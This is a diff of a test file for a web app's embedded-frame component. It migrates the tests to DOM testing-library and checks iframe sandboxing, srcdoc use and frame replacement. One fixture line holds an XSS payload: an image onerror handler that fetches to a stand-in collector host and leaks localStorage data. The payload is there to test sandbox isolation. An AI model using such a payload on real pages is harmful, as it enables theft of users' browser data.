@@ -1,4 +1,4 @@
-import { render, screen } from '@testing-library/react-native';
+import { render } from '@testing-library/react';
 import type { ReactElement } from 'react';
 
 import { BookDocument } from '@/components/books/book-views';
@@ -9,24 +9,42 @@ import { AppWebView } from '@/platform/web-view.web';
 import { settings } from '@/settings';
 import type { SafeAreaDouble } from '@/test-support/safe-area-double';
 
-// The lesson views, as the web build draws them.
-jest.mock('@/platform/web-view', () => jest.requireActual('@/platform/web-view.web'));
 jest.mock('react-native-safe-area-context', () =>
   jest.requireActual<SafeAreaDouble>('@/test-support/safe-area-double').safeArea(),
 );
 
-type FrameProps = Record<string, unknown>;
-type Instance = ReturnType<typeof screen.getByText>;
+type FrameProps = {
+  sandbox?: string;
+  srcDoc?: string;
+  src?: string;
+  allow?: string;
+  allowFullScreen: boolean;
+  title?: string;
+};
 
-function frameNodes(): Instance[] {
-  return screen.root.findAll((node: Instance) => node.type === 'iframe');
+// The whole document, not the render's container: a modal (the full-screen video) is drawn in a
+// portal at the end of the page.
+function frameNodes(): HTMLIFrameElement[] {
+  return Array.from(document.querySelectorAll('iframe'));
+}
+
+function propsOf(frame: HTMLIFrameElement): FrameProps {
+  const attribute = (name: string) => frame.getAttribute(name) ?? undefined;
+  return {
+    sandbox: attribute('sandbox'),
+    srcDoc: attribute('srcdoc'),
+    src: attribute('src'),
+    allow: attribute('allow'),
+    allowFullScreen: frame.hasAttribute('allowfullscreen'),
+    title: attribute('title'),
+  };
 }
 
 function onlyFrame(): FrameProps {
   const [first, ...others] = frameNodes();
   expect(first).toBeDefined();
   expect(others).toHaveLength(0);
-  return (first?.props ?? {}) as FrameProps;
+  return first ? propsOf(first) : { allowFullScreen: false };
 }
 
 const hostile = '<p>Read me</p><img src=x onerror="fetch(\'https://collector.example/?t=\'+parent.localStorage.length)">';
@@ -53,20 +71,20 @@ describe('generated documents on the web', () => {
     expect(String(frame.sandbox)).not.toMatch(/allow-same-origin|allow-popups|allow-top-navigation|allow-forms/);
     expect(typeof frame.srcDoc).toBe('string');
     expect(frame.src).toBeUndefined();
-    expect(frame.allowFullScreen === true).toBe(expected.fullScreen);
+    expect(frame.allowFullScreen).toBe(expected.fullScreen);
     expect(frame.allow === undefined).toBe(!expected.fullScreen);
     expect(frame.title).toEqual(expect.any(String));
   });
 
   test('a change of script rights gives a fresh frame, since a sandbox only applies on load', () => {
     const view = (scripts: boolean) => <AppWebView source={{ html: '<p>x</p>' }} javaScriptEnabled={scripts} />;
-    render(view(false));
+    const { rerender } = render(view(false));
     const [before] = frameNodes();
-    screen.rerender(view(true));
+    rerender(view(true));
     const [after] = frameNodes();
     expect(after).toBeDefined();
     expect(after).not.toBe(before);
-    expect(after?.props.sandbox).toBe('allow-scripts');
+    expect(after?.getAttribute('sandbox')).toBe('allow-scripts');
   });
 
   test('a scripts setting that is not true counts as off', () => {
@@ -146,13 +164,13 @@ describe('what the app changes in a frame adds nothing to the browser history', 
     ['another address (a reader switched to the PDF itself)', { uri: 'https://viewer.example/gview?url=a' }, { uri: SITE_PDF }],
   ])('%s replaces the frame instead of sending it on', (_label, first, second) => {
     const view = (source: Source) => <AppWebView source={source} javaScriptEnabled />;
-    render(view(first));
+    const { rerender } = render(view(first));
     const [before] = frameNodes();
-    screen.rerender(view(second));
+    rerender(view(second));
     const [after] = frameNodes();
     expect(frameNodes()).toHaveLength(1);
     expect(after).not.toBe(before);
-    screen.rerender(view({ ...second }));
+    rerender(view({ ...second }));
     // The same page given again is no change: the frame stays, and so does the page in it.
     expect(frameNodes()[0]).toBe(after);
   });
